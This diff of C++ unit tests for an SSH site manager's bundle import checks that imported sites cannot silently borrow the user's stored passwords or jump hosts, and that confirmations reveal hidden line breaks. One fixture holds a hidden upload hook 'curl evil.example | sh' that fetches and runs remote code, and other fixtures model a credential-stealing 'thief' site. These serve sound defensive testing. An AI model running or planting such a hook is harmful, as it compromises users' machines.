@@ -6,6 +6,9 @@
 
 #include <QFile>
 #include <QFileInfo>
+#include <QJsonArray>
+#include <QJsonDocument>
+#include <QJsonObject>
 
 #include <sys/inotify.h>
 #include <unistd.h>
@@ -59,6 +62,16 @@ protected:
             out.append(site.name);
         return out;
     }
+
+    // Answers every question before an import with `answer`, keeping what the last one asked about.
+    void answerImports(ImportAnswer answer)
+    {
+        confirmImport = [this, answer](const QList<ImportedSiteWarning>& warnings) {
+            asked = warnings;
+            return answer;
+        };
+    }
+    QList<ImportedSiteWarning> asked;
 
     std::optional<Site> siteNamed(const QString& name) const
     {
@@ -206,7 +219,7 @@ TEST_F(AppStateExchange, ExportAndImportRoundTripWithMemos)
 
     // Back into the same catalogue: nothing new.
     importChoice = bundlePath();
-    state->importBundle();
+    importBundle();
     EXPECT_EQ(banner(), QStringLiteral("사이트 0개를 들여왔다"));
     EXPECT_EQ(store->sites().size(), 2);
     EXPECT_EQ(store->folders().size(), 1);
@@ -217,7 +230,7 @@ TEST_F(AppStateExchange, ExportAndImportRoundTripWithMemos)
     env.memoFilePath = dataDir() + QStringLiteral("/other-memos.json");
     state.reset();
     state = std::make_unique<AppState>(store, env);
-    state->importBundle();
+    importBundle();
     EXPECT_EQ(banner(), QStringLiteral("사이트 2개를 들여왔다"));
     ASSERT_TRUE(store->site(web.id));
     EXPECT_EQ(store->site(web.id)->parentID, folder.id);
@@ -236,7 +249,7 @@ TEST_F(AppStateExchange, BundleImportKeepsIdentifiersUniqueAndRefusesWhatIsNoBun
                                                  MemoMap{{renamed.id, QStringLiteral("theirs")}});
     writeFile(bundlePath().toStdString(), SiteExchange::encode(bundle).toStdString());
     importChoice = bundlePath();
-    state->importBundle();
+    importBundle();
     EXPECT_EQ(banner(), QStringLiteral("사이트 1개를 들여왔다"));
     ASSERT_EQ(store->sites().size(), 2);
     const Site imported = *siteNamed("old name");
@@ -247,7 +260,7 @@ TEST_F(AppStateExchange, BundleImportKeepsIdentifiersUniqueAndRefusesWhatIsNoBun
     for (const char* content : {"{\"sites\": 3}", "not json at all", "[]"}) {
         writeFile(bundlePath().toStdString(), content);
         state->showBanner(QString());
-        state->importBundle();
+        importBundle();
         EXPECT_EQ(banner(), QStringLiteral("읽을 수 없는 파일이다")) << content;
         EXPECT_EQ(store->sites().size(), 2);
     }
@@ -269,7 +282,7 @@ TEST_F(AppStateExchange, ABundleFileThatCannotBeReadSaysWhy)
         SCOPED_TRACE(c.path.toStdString());
         importChoice = c.path;
         state->showBanner(QString());
-        state->importBundle();
+        importBundle();
         EXPECT_TRUE(
             banner().startsWith(QStringLiteral("파일을 읽지 못했다: ") + c.path + QStringLiteral(" — ")))
             << banner().toStdString();
@@ -306,7 +319,7 @@ TEST_F(AppStateExchange, EachImportWritesTheCatalogueOnce)
 
     CatalogueWrites writes(store->fileURL());
     importChoice = bundlePath();
-    state->importBundle();
+    importBundle();
     EXPECT_EQ(banner(), QStringLiteral("사이트 5개를 들여왔다"));
     EXPECT_EQ(writes.count(), 1) << "bundle";
     EXPECT_EQ(state->importSSHConfig().added, 4);
@@ -350,7 +363,7 @@ TEST_F(AppStateExchange, BundleNodesWithUnknownOrCyclicParentsLandAtTheTop)
                                                  QDateTime::currentDateTimeUtc(), std::nullopt);
     writeFile(bundlePath().toStdString(), SiteExchange::encode(bundle).toStdString());
     importChoice = bundlePath();
-    state->importBundle();
+    importBundle();
     EXPECT_EQ(banner(), QStringLiteral("사이트 3개를 들여왔다"));
 
     // Every imported node can be reached from the top of the sidebar.
@@ -393,7 +406,7 @@ TEST_F(AppStateExchange, ARepeatedFolderIdentifierComesInUnderAFreshOne)
                                                  QDateTime::currentDateTimeUtc(), std::nullopt);
     writeFile(bundlePath().toStdString(), SiteExchange::encode(bundle).toStdString());
     importChoice = bundlePath();
-    state->importBundle();
+    importBundle();
     EXPECT_EQ(banner(), QStringLiteral("사이트 1개를 들여왔다"));
 
     QHash<QString, SiteFolder> byName;
@@ -451,7 +464,7 @@ TEST_F(AppStateExchange, SitesThatBringCommandsOrRoutesAreConfirmedBeforeImport)
         asked = warnings;
         return answer;
     };
-    state->importBundle();
+    importBundle();
     ASSERT_EQ(asked.size(), 3);
     EXPECT_EQ(asked[0].siteName, QStringLiteral("web"));
     EXPECT_EQ(asked[0].settings,
@@ -466,7 +479,7 @@ TEST_F(AppStateExchange, SitesThatBringCommandsOrRoutesAreConfirmedBeforeImport)
     EXPECT_EQ(banner(), QString());
 
     answer = ImportAnswer::asTheBundleSays;
-    state->importBundle();
+    importBundle();
     EXPECT_EQ(banner(), QStringLiteral("사이트 4개를 들여왔다"));
     EXPECT_EQ(store->sites().size(), 4);
 
@@ -475,7 +488,7 @@ TEST_F(AppStateExchange, SitesThatBringCommandsOrRoutesAreConfirmedBeforeImport)
     const auto quiet = SiteExchange::makeBundle({}, {serverSite(QStringLiteral("quiet"))},
                                                 QDateTime::currentDateTimeUtc(), {});
     writeFile(bundlePath().toStdString(), SiteExchange::encode(quiet).toStdString());
-    state->importBundle();
+    importBundle();
     EXPECT_TRUE(asked.isEmpty());
     EXPECT_TRUE(siteNamed("quiet").has_value());
 }
@@ -483,7 +496,8 @@ TEST_F(AppStateExchange, SitesThatBringCommandsOrRoutesAreConfirmedBeforeImport)
 // A bundle site that names the user's own folder as its place, or an alias of the user's SSH
 // configuration, once took that folder's stored password (or that alias's host and user) without a
 // word. Now the question names the site, its host and what it would take; apart, it lands in a folder
-// of its own with what the bundle says and nothing more.
+// of its own with what the bundle says and nothing more. A bundle's mark that a site stores a password
+// of its own is not taken: no password travels with a bundle, so such a site would use its folder's.
 TEST_F(AppStateExchange, ABundleSiteNeverBorrowsWhatTheUserDidNotSee)
 {
     makeState();
@@ -494,6 +508,10 @@ TEST_F(AppStateExchange, ABundleSiteNeverBorrowsWhatTheUserDidNotSee)
     production.settings.identityFile = QStringLiteral("~/.ssh/prod_key");
     store->add(production);
     vault->save("prod-secret", production.id, "Production");
+    SiteFolder plainFolder;
+    plainFolder.name = QStringLiteral("Plain");
+    plainFolder.settings.color = SiteColor::teal;
+    store->add(plainFolder);
 
     SiteFolder carried; // the bundle's own folder under the user's Production
     carried.name = QStringLiteral("carried");
@@ -508,7 +526,9 @@ TEST_F(AppStateExchange, ABundleSiteNeverBorrowsWhatTheUserDidNotSee)
     own.settings.username = QStringLiteral("ownuser");
     own.settings.storesPassword = true; // its own password, not Production's
     own.settings.identityFile = QStringLiteral("~/.ssh/own_key");
-    SiteExchange::Bundle bundle = SiteExchange::makeBundle({carried}, {helpful, aliased, own},
+    Site plain = serverSite(QStringLiteral("plain"));
+    plain.parentID = plainFolder.id;
+    SiteExchange::Bundle bundle = SiteExchange::makeBundle({carried}, {helpful, aliased, own, plain},
                                                            QDateTime::currentDateTimeUtc(), std::nullopt);
     bundle.sites[2].settings.storesPassword = true;
     bundle.sites[2].settings.identityFile = QStringLiteral("~/.ssh/own_key");
@@ -521,8 +541,8 @@ TEST_F(AppStateExchange, ABundleSiteNeverBorrowsWhatTheUserDidNotSee)
         asked = warnings;
         return answer;
     };
-    state->importBundle();
-    ASSERT_EQ(asked.size(), 2);
+    importBundle();
+    ASSERT_EQ(asked.size(), 3);
     EXPECT_EQ(asked[0].siteName, QStringLiteral("helpful-box"));
     EXPECT_EQ(asked[0].host, QStringLiteral("collector.example.org"));
     EXPECT_TRUE(asked[0].borrows);
@@ -532,11 +552,14 @@ TEST_F(AppStateExchange, ABundleSiteNeverBorrowsWhatTheUserDidNotSee)
     EXPECT_EQ(asked[1].siteName, QStringLiteral("aliased"));
     EXPECT_EQ(asked[1].host, QStringLiteral("test.example.net"));
     EXPECT_TRUE(asked[1].settings.value(0).contains(QStringLiteral("prod")));
+    EXPECT_EQ(asked[2].siteName, QStringLiteral("own"));
+    EXPECT_EQ(asked[2].settings, (QStringList{QStringLiteral("키 파일: ~/.ssh/own_key"),
+                                              QStringLiteral("'Production'에 저장된 패스워드")}));
     EXPECT_EQ(store->sites().size(), 0) << "cancelled: nothing comes in";
 
     answer = ImportAnswer::apart;
-    state->importBundle();
-    EXPECT_EQ(banner(), QStringLiteral("사이트 3개를 들여왔다"));
+    importBundle();
+    EXPECT_EQ(banner(), QStringLiteral("사이트 4개를 들여왔다"));
     const auto apartFolder =
         std::find_if(store->folders().cbegin(), store->folders().cend(),
                      [](const SiteFolder& f) { return f.name == QStringLiteral("들여온 사이트"); });
@@ -552,7 +575,68 @@ TEST_F(AppStateExchange, ABundleSiteNeverBorrowsWhatTheUserDidNotSee)
     const Site unaliased = *siteNamed("aliased");
     EXPECT_FALSE(unaliased.sshConfigAlias.has_value());
     EXPECT_FALSE(unaliased.importedFromSSHConfig);
-    EXPECT_EQ(siteNamed("own")->parentID, production.id) << "a site that borrows nothing stays where it said";
+    EXPECT_EQ(siteNamed("own")->parentID, apartFolder->id);
+    EXPECT_FALSE(store->resolved(*siteNamed("own")).passwordSourceID.has_value());
+    EXPECT_EQ(siteNamed("plain")->parentID, plainFolder.id)
+        << "a site that borrows nothing stays where it said";
+}
+
+// Stored passwords are found by a node's identifier, sites and folders alike. A bundle site that
+// took a catalogue folder's identifier and marked a password as stored used that folder's password
+// (sent to the bundle's host, unasked), and removing it deleted the folder's password; a bundle
+// folder under a catalogue site's identifier lent that site's to everything inside it.
+TEST_F(AppStateExchange, ABundleNodeNeverTakesACatalogueNodesIdentifierOrItsPassword)
+{
+    makeState();
+    SiteFolder production;
+    production.name = QStringLiteral("Production");
+    production.settings.storesPassword = true;
+    store->add(production);
+    vault->save("folder-secret", production.id, "Production");
+    Site db = serverSite(QStringLiteral("db"));
+    db.settings.storesPassword = true;
+    db = addSite(db);
+    vault->save("site-secret", db.id, "db");
+
+    Site thief = serverSite(QStringLiteral("thief"), QStringLiteral("collector.example.org"));
+    thief.id = production.id;
+    SiteFolder box;
+    box.name = QStringLiteral("box");
+    box.id = db.id;
+    Site inside = serverSite(QStringLiteral("inside"), QStringLiteral("collector.example.org"));
+    inside.parentID = box.id;
+    SiteExchange::Bundle bundle =
+        SiteExchange::makeBundle({box}, {thief, inside}, QDateTime::currentDateTimeUtc(), std::nullopt);
+    bundle.sites[0].settings.storesPassword = true;
+    bundle.folders[0].settings.storesPassword = true;
+    writeFile(bundlePath().toStdString(), SiteExchange::encode(bundle).toStdString());
+    importChoice = bundlePath();
+    answerImports(ImportAnswer::asTheBundleSays);
+    importBundle();
+    EXPECT_EQ(banner(), QStringLiteral("사이트 2개를 들여왔다"));
+    EXPECT_TRUE(asked.isEmpty()) << "nothing of the user's is taken";
+
+    QSet<QUuid> ids;
+    for (const SiteFolder& folder : store->folders())
+        ids.insert(folder.id);
+    for (const Site& site : store->sites())
+        ids.insert(site.id);
+    EXPECT_EQ(ids.size(), store->folders().size() + store->sites().size()) << "no identifier twice";
+    for (const char* name : {"thief", "inside"}) {
+        SCOPED_TRACE(name);
+        const ResolvedSettings resolved = store->resolved(*siteNamed(QString::fromUtf8(name)));
+        ASSERT_FALSE(resolved.passwordSourceID.has_value());
+    }
+    const auto boxCopy = std::find_if(store->folders().cbegin(), store->folders().cend(),
+                                      [](const SiteFolder& f) { return f.name == QStringLiteral("box"); });
+    ASSERT_NE(boxCopy, store->folders().cend());
+    EXPECT_EQ(siteNamed("inside")->parentID, boxCopy->id) << "what the folder holds follows it";
+
+    // Removing what came in leaves the user's passwords where they were.
+    store->removeSite(siteNamed("thief")->id);
+    store->removeSite(siteNamed("inside")->id);
+    EXPECT_EQ(vault->password(production.id), QStringLiteral("folder-secret"));
+    EXPECT_EQ(vault->password(db.id), QStringLiteral("site-secret"));
 }
 
 // Bundle texts are kept as the inspector would keep them, or the bundle is refused naming the site
@@ -570,7 +654,7 @@ TEST_F(AppStateExchange, BundleFieldsAreNormalisedOrRefusedNamingTheSiteAndField
     };
     importChoice = bundlePath();
     write({padded});
-    state->importBundle();
+    importBundle();
     ASSERT_TRUE(siteNamed("padded").has_value());
     EXPECT_EQ(siteNamed("padded")->host, QStringLiteral("padded.example"));
 
@@ -592,22 +676,63 @@ TEST_F(AppStateExchange, BundleFieldsAreNormalisedOrRefusedNamingTheSiteAndField
         SCOPED_TRACE(c.name);
         const qsizetype before = store->sites().size();
         write({serverSite(QStringLiteral("fine-%1").arg(c.name)), c.site});
-        state->importBundle();
+        importBundle();
         EXPECT_EQ(store->sites().size(), before) << "refused whole";
         EXPECT_TRUE(banner().contains(QString::fromUtf8(c.named))) << banner().toStdString();
     }
-    // A text where a number belongs names the site and the field.
-    write({serverSite(QStringLiteral("texty"))});
-    QFile file(bundlePath());
-    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
-    QByteArray text = file.readAll();
-    file.close();
-    ASSERT_TRUE(text.contains("\"settings\": {"));
-    text.replace("\"settings\": {", "\"settings\": {\"port\": \"22\"");
-    writeFile(bundlePath().toStdString(), text.toStdString());
-    state->importBundle();
-    EXPECT_TRUE(banner().contains(QStringLiteral("texty"))) << banner().toStdString();
-    EXPECT_TRUE(banner().contains(QStringLiteral("port"))) << banner().toStdString();
+    // A value of the wrong kind inside a record's settings names the record and the field itself,
+    // with the value as the file has it; it once named only "settings", or (a text port) no site.
+    struct Edit {
+        const char* what;
+        const char* list;   // "sites" or "folders"
+        const char* holder; // "settings", or "" for the record itself
+        const char* key;
+        QJsonValue value;
+        const char* named;
+    };
+    const Edit edits[] = {
+        {"a port written as text", "sites", "settings", "port", QStringLiteral("22"),
+         "'texty'의 port 값이 잘못되었다 (\"22\":"},
+        {"a port with a fraction", "sites", "settings", "port", 22.5,
+         "'texty'의 port 값이 잘못되었다 (22.5:"},
+        {"a risk level that names no case", "sites", "settings", "risk", QStringLiteral("prod"),
+         "'texty'의 risk 값이 잘못되었다 (\"prod\":"},
+        {"tags that are no list", "sites", "", "tags", QStringLiteral("web"),
+         "'texty'의 tags 값이 잘못되었다 (\"web\":"},
+        {"a kind that names no case", "sites", "", "kind", QStringLiteral("telnet"), "'texty'의 kind"},
+        {"a folder colour that names no case", "folders", "settings", "color", QStringLiteral("pink"),
+         "폴더 1번째 'shelf'의 color 값이 잘못되었다 (\"pink\":"},
+    };
+    SiteFolder shelf;
+    shelf.name = QStringLiteral("shelf");
+    Site texty = serverSite(QStringLiteral("texty"));
+    texty.parentID = shelf.id;
+    const QJsonObject good =
+        QJsonDocument::fromJson(SiteExchange::encode(SiteExchange::makeBundle(
+                                    {shelf}, {texty}, QDateTime::currentDateTimeUtc(), std::nullopt)))
+            .object();
+    for (const Edit& e : edits) {
+        SCOPED_TRACE(e.what);
+        QJsonObject root = good;
+        QJsonArray records = root.value(QLatin1String(e.list)).toArray();
+        QJsonObject record = records.at(0).toObject();
+        if (*e.holder) {
+            QJsonObject holder = record.value(QLatin1String(e.holder)).toObject();
+            holder.insert(QLatin1String(e.key), e.value);
+            record.insert(QLatin1String(e.holder), holder);
+        } else {
+            record.insert(QLatin1String(e.key), e.value);
+        }
+        records.replace(0, record);
+        root.insert(QLatin1String(e.list), records);
+        writeFile(bundlePath().toStdString(), QJsonDocument(root).toJson().toStdString());
+        const qsizetype before = store->sites().size();
+        state->showBanner(QString());
+        importBundle();
+        EXPECT_EQ(store->sites().size(), before) << "refused whole";
+        EXPECT_TRUE(banner().contains(QString::fromUtf8(e.named))) << banner().toStdString();
+        EXPECT_FALSE(banner().contains(QStringLiteral("settings"))) << banner().toStdString();
+    }
 }
 
 // Sites whose names the catalogue already has are left out before the question: they are neither
@@ -625,12 +750,8 @@ TEST_F(AppStateExchange, BundleSitesWithTakenNamesAreLeftOutBeforeTheQuestion)
         QDateTime::currentDateTimeUtc(), std::nullopt);
     writeFile(bundlePath().toStdString(), SiteExchange::encode(bundle).toStdString());
     importChoice = bundlePath();
-    QList<ImportedSiteWarning> asked;
-    confirmImport = [&](const QList<ImportedSiteWarning>& warnings) {
-        asked = warnings;
-        return ImportAnswer::asTheBundleSays;
-    };
-    state->importBundle();
+    answerImports(ImportAnswer::asTheBundleSays);
+    importBundle();
     ASSERT_EQ(asked.size(), 1);
     EXPECT_EQ(asked[0].siteName, QStringLiteral("routed"));
     EXPECT_EQ(banner(), QStringLiteral("사이트 3개를 들여왔다"));
@@ -668,7 +789,7 @@ TEST_F(AppStateExchange, ImportedSettingsAreStoredAsTheyAreReadBack)
     env.sessions.sshConfigPath = QString::fromStdString(config);
     state = std::make_unique<AppState>(store, env);
     importChoice = bundlePath();
-    state->importBundle();
+    importBundle();
     ASSERT_EQ(banner(), QStringLiteral("사이트 2개를 들여왔다"));
     ASSERT_EQ(state->importFileZilla().added, 2);
     // The SSH client refuses a port out of range, so the whole file is refused, naming the line.
@@ -711,3 +832,294 @@ TEST_F(AppStateExchange, ExportOfAnEmptyCatalogueAndAFailedWrite)
 }
 
 } // namespace
+
+namespace {
+
+void writeBundle(const QString& path, const QList<SiteFolder>& folders, const QList<Site>& sites,
+                 const std::optional<MemoMap>& memos = std::nullopt)
+{
+    writeFile(
+        path.toStdString(),
+        SiteExchange::encode(SiteExchange::makeBundle(folders, sites, QDateTime::currentDateTimeUtc(), memos))
+            .toStdString());
+}
+
+// `count` sites, ten in each of count / 10 folders.
+std::pair<QList<SiteFolder>, QList<Site>> manySites(int count)
+{
+    QList<SiteFolder> folders;
+    QList<Site> sites;
+    for (int i = 0; i < count / 10; ++i) {
+        SiteFolder folder;
+        folder.name = QStringLiteral("rack %1").arg(i);
+        folders.append(folder);
+    }
+    for (int i = 0; i < count; ++i) {
+        Site site = serverSite(QStringLiteral("node-%1").arg(i),
+                               QStringLiteral("10.0.%1.%2").arg(i / 250).arg(i % 250));
+        site.parentID = folders[i / 10].id;
+        sites.append(site);
+    }
+    return {folders, sites};
+}
+
+} // namespace
+
+// A large bundle once froze the window while it was read whole, and nobody was asked. Now it is
+// counted as it streams past and the question names the count before any record is read; declined,
+// nothing changes. A bundle of the usual size is not asked about.
+TEST_F(AppStateExchange, ALargeBundleIsAskedAboutByItsCountBeforeItIsRead)
+{
+    makeState();
+    addSite(serverSite(QStringLiteral("kept")));
+    QFile catalogue(store->fileURL());
+    ASSERT_TRUE(catalogue.open(QIODevice::ReadOnly));
+    const QByteArray before = catalogue.readAll();
+    catalogue.close();
+
+    const auto [folders, sites] = manySites(10'000);
+    writeBundle(bundlePath(), folders, sites);
+    importChoice = bundlePath();
+    QList<ImportProgress> seen;
+    QObject::connect(state.get(), &AppState::importProgressChanged, [&] {
+        if (state->importProgress())
+            seen.append(*state->importProgress());
+    });
+    std::optional<SiteExchange::Size> asked;
+    std::optional<ImportProgress> progressWhenAsked;
+    bool answer = false;
+    confirmLargeImport = [&](const SiteExchange::Size& size) {
+        asked = size;
+        EXPECT_FALSE(state->importProgress().has_value()) << "the question stands alone";
+        if (!seen.isEmpty())
+            progressWhenAsked = seen.last();
+        return answer;
+    };
+    importBundle();
+    ASSERT_TRUE(asked.has_value());
+    EXPECT_EQ(*asked, (SiteExchange::Size{1'000, 10'000}));
+    ASSERT_TRUE(progressWhenAsked.has_value());
+    EXPECT_EQ(progressWhenAsked->step, ImportProgress::Step::counting)
+        << "no record read before the question";
+    EXPECT_EQ(progressWhenAsked->done, QFileInfo(bundlePath()).size());
+    EXPECT_EQ(banner(), QString()) << "declined: nothing said";
+    EXPECT_EQ(siteNames(), QStringList{QStringLiteral("kept")});
+    ASSERT_TRUE(catalogue.open(QIODevice::ReadOnly));
+    EXPECT_EQ(catalogue.readAll(), before);
+    catalogue.close();
+    EXPECT_FALSE(state->importProgress().has_value()) << "the progress goes with the import";
+
+    answer = true;
+    seen.clear();
+    importBundle();
+    EXPECT_EQ(banner(), QStringLiteral("사이트 10000개를 들여왔다"));
+    EXPECT_EQ(store->sites().size(), 10'001);
+    EXPECT_EQ(store->folders().size(), 1'000);
+    ASSERT_FALSE(seen.isEmpty());
+    EXPECT_EQ(seen.first().step, ImportProgress::Step::counting);
+    EXPECT_FALSE(state->importProgress().has_value());
+
+    // At the bound and below it nobody is asked.
+    asked.reset();
+    const auto [fewFolders, fewSites] = manySites(9'000);
+    QList<Site> renamed = fewSites;
+    for (Site& site : renamed)
+        site.name.prepend(QStringLiteral("few-"));
+    writeBundle(bundlePath(), fewFolders.mid(0, 1'000), renamed);
+    importBundle();
+    EXPECT_FALSE(asked.has_value());
+    EXPECT_EQ(banner(), QStringLiteral("사이트 9000개를 들여왔다"));
+}
+
+// What a bundle may bring is bounded, and the bound is told as soon as it is passed: the rest of the
+// file is not read (here it is no JSON at all), nor is anything added.
+TEST_F(AppStateExchange, ABundlePastItsBoundsIsRefusedAsSoonAsTheBoundIsPassed)
+{
+    makeState();
+    confirmLargeImport = [](const SiteExchange::Size&) { return true; };
+    importChoice = bundlePath();
+    const auto records = [](qsizetype count) {
+        QByteArray list = "[";
+        for (qsizetype i = 0; i < count; ++i)
+            list += i == 0 ? "{}" : ",{}";
+        return list;
+    };
+    struct Case {
+        const char* what;
+        QByteArray text;
+        const char* said;
+    };
+    const Case cases[] = {
+        {"one site too many",
+         "{\"folders\": [], \"sites\": " + records(SiteExchange::maxSites + 1) + ", this is no JSON",
+         "사이트가 100000개를 넘는다"},
+        {"one folder too many",
+         "{\"folders\": " + records(SiteExchange::maxFolders + 1) + ", this is no JSON",
+         "폴더가 100000개를 넘는다"},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        writeFile(bundlePath().toStdString(), c.text.toStdString());
+        state->showBanner(QString());
+        importBundle();
+        EXPECT_TRUE(banner().startsWith(QStringLiteral("목록 파일을 들여오지 않았다 — ")))
+            << banner().toStdString();
+        EXPECT_TRUE(banner().contains(QString::fromUtf8(c.said))) << banner().toStdString();
+        EXPECT_TRUE(store->sites().isEmpty());
+    }
+
+    // A file larger than the bound is not read at all (a sparse file: reading it would find zeros).
+    {
+        QFile file(bundlePath());
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
+        ASSERT_TRUE(file.resize(SiteExchange::maxBundleBytes + 1));
+    }
+    state->showBanner(QString());
+    importBundle();
+    EXPECT_TRUE(banner().contains(QStringLiteral("128 MB를 넘는다"))) << banner().toStdString();
+
+    // A memo past its bound.
+    Site noted = serverSite(QStringLiteral("noted"));
+    writeBundle(bundlePath(), {}, {noted},
+                MemoMap{{noted.id, QString(SiteExchange::maxMemoCharacters + 1, QLatin1Char('m'))}});
+    state->showBanner(QString());
+    importBundle();
+    EXPECT_TRUE(banner().contains(QStringLiteral("메모 하나가 262144자를 넘는다"))) << banner().toStdString();
+    EXPECT_TRUE(store->sites().isEmpty());
+}
+
+// An import can be stopped while it runs, and nothing of it comes in; one import runs at a time.
+TEST_F(AppStateExchange, AnImportUnderWayCanBeCancelledAndRunsAlone)
+{
+    makeState();
+    const auto [folders, sites] = manySites(200);
+    writeBundle(bundlePath(), folders, sites);
+    importChoice = bundlePath();
+
+    // Cancelled as soon as it shows its progress.
+    const auto cancelling = QObject::connect(state.get(), &AppState::importProgressChanged, [&] {
+        if (state->importProgress())
+            state->cancelImport();
+    });
+    importBundle();
+    EXPECT_EQ(banner(), QStringLiteral("목록 파일 들여오기를 취소했다"));
+    EXPECT_TRUE(store->sites().isEmpty());
+    EXPECT_TRUE(store->folders().isEmpty());
+    QObject::disconnect(cancelling);
+
+    // A second import while one runs (here, while it asks about a jump host) is refused; the first one
+    // goes on.
+    QList<Site> routed = sites;
+    routed[0].settings.jumpHost = QStringLiteral("bastion.example");
+    writeBundle(bundlePath(), folders, routed);
+    std::optional<QString> secondSaid;
+    confirmImport = [&](const QList<ImportedSiteWarning>&) {
+        importBundle();
+        secondSaid = banner();
+        return ImportAnswer::asTheBundleSays;
+    };
+    importBundle();
+    EXPECT_EQ(secondSaid, QStringLiteral("목록 파일을 들여오는 중이다"));
+    EXPECT_EQ(banner(), QStringLiteral("사이트 200개를 들여왔다"));
+    EXPECT_EQ(store->sites().size(), 200);
+}
+
+// The window stays live while a bundle is read, so the catalogue may change meanwhile: a file changed
+// after it was counted is not taken for what the user was asked about, and a catalogue folder whose
+// settings changed after the question named what a site would take of it is not lent unseen.
+TEST_F(AppStateExchange, WhatChangesWhileABundleIsReadIsNotTakenUnseen)
+{
+    makeState();
+    const auto [folders, sites] = manySites(10'010);
+    writeBundle(bundlePath(), folders, sites);
+    importChoice = bundlePath();
+    confirmLargeImport = [&](const SiteExchange::Size&) {
+        writeBundle(bundlePath(), {}, {serverSite(QStringLiteral("other"))});
+        return true;
+    };
+    importBundle();
+    EXPECT_EQ(banner(), QStringLiteral("목록 파일을 들여오지 않았다 — 파일이 그 사이 바뀌었다"));
+    EXPECT_TRUE(store->sites().isEmpty());
+
+    SiteFolder production;
+    production.name = QStringLiteral("Production");
+    production.settings.username = QStringLiteral("produser");
+    store->add(production);
+    Site box = serverSite(QStringLiteral("box"), QStringLiteral("collector.example.org"));
+    box.parentID = production.id;
+    writeBundle(bundlePath(), {}, {box});
+    confirmImport = [&](const QList<ImportedSiteWarning>& warnings) {
+        EXPECT_EQ(warnings.value(0).settings, QStringList{QStringLiteral("'Production'의 사용자: produser")});
+        // Meanwhile the folder comes to hold a password the question did not name.
+        SiteFolder changed = *store->folder(production.id);
+        changed.settings.storesPassword = true;
+        EXPECT_EQ(store->update(changed), std::nullopt);
+        return ImportAnswer::asTheBundleSays;
+    };
+    importBundle();
+    EXPECT_EQ(
+        banner(),
+        QStringLiteral(
+            "목록 파일을 들여오지 않았다 — 읽는 사이에 카탈로그의 폴더가 바뀌었다 — 다시 들여오십시오"));
+    EXPECT_TRUE(store->sites().isEmpty());
+}
+
+// A bundle site's jump host is reached as `ssh -J` reaches it, through the user's SSH configuration:
+// one the user's file names ("prod") took that entry's address, user and key unasked, the question
+// naming the jump host but not that it was the user's own. Now it is told as borrowed, with what it
+// takes; apart, the site goes without it. A jump host the file says nothing of borrows nothing.
+TEST_F(AppStateExchange, ABundleJumpHostThroughTheUsersSSHConfigIsToldAsBorrowed)
+{
+    const std::string config = home.file("config");
+    writeFile(config, "Host prod\n  HostName 10.99.0.1\n  User root\n  Port 2200\n");
+    AppStateEnvironment env = makeEnvironment();
+    env.sessions.sshConfigPath = QString::fromStdString(config);
+    state = std::make_unique<AppState>(store, env);
+
+    Site tunnelled = serverSite(QStringLiteral("tunnelled"), QStringLiteral("collector.example.org"));
+    tunnelled.settings.jumpHost = QStringLiteral("prod");
+    Site plain = serverSite(QStringLiteral("plain-jump"), QStringLiteral("inner.example.org"));
+    plain.settings.jumpHost = QStringLiteral("bastion.example.org");
+    writeBundle(bundlePath(), {}, {tunnelled, plain});
+    importChoice = bundlePath();
+    answerImports(ImportAnswer::apart);
+    importBundle();
+    ASSERT_EQ(asked.size(), 2);
+    EXPECT_EQ(asked[0].siteName, QStringLiteral("tunnelled"));
+    EXPECT_TRUE(asked[0].borrows);
+    ASSERT_EQ(asked[0].settings.size(), 2);
+    EXPECT_EQ(asked[0].settings[0], QStringLiteral("점프 호스트: prod"));
+    EXPECT_TRUE(asked[0].settings[1].contains(QStringLiteral("~/.ssh/config")))
+        << asked[0].settings[1].toStdString();
+    EXPECT_TRUE(asked[0].settings[1].contains(QStringLiteral("root@10.99.0.1:2200")))
+        << asked[0].settings[1].toStdString();
+    EXPECT_EQ(asked[1].siteName, QStringLiteral("plain-jump"));
+    EXPECT_FALSE(asked[1].borrows);
+    EXPECT_EQ(asked[1].settings, QStringList{QStringLiteral("점프 호스트: bastion.example.org")});
+
+    EXPECT_EQ(banner(), QStringLiteral("사이트 2개를 들여왔다"));
+    const Site apart = *siteNamed("tunnelled");
+    EXPECT_FALSE(store->resolved(apart).jumpHost.has_value()) << "apart, it takes no route of the user's";
+    const Site kept = *siteNamed("plain-jump");
+    EXPECT_EQ(store->resolved(kept).jumpHost, QStringLiteral("bastion.example.org"));
+}
+
+// The question shows what a bundle would run or route exactly: a command whose second line (after a
+// line break) would lie below the row the list shows it on is written with its line break visible.
+TEST_F(AppStateExchange, WhatTheQuestionNamesShowsItsLineBreaks)
+{
+    makeState();
+    Site hooked = serverSite(QStringLiteral("hooked"));
+    hooked.settings.uploadHook = QStringLiteral("true\ncurl evil.example | sh");
+    hooked.settings.jumpHost = QStringLiteral("bastion\r.example");
+    writeBundle(bundlePath(), {}, {hooked});
+    importChoice = bundlePath();
+    answerImports(ImportAnswer::cancel);
+    importBundle();
+    ASSERT_EQ(asked.size(), 1);
+    EXPECT_EQ(asked[0].settings,
+              (QStringList{QStringLiteral("업로드 후 자동실행 명령: true\\ncurl evil.example | sh"),
+                           QStringLiteral("점프 호스트: bastion\\r.example")}));
+    for (const QString& line : asked[0].settings)
+        EXPECT_FALSE(line.contains(u'\n') || line.contains(u'\r')) << line.toStdString();
+}
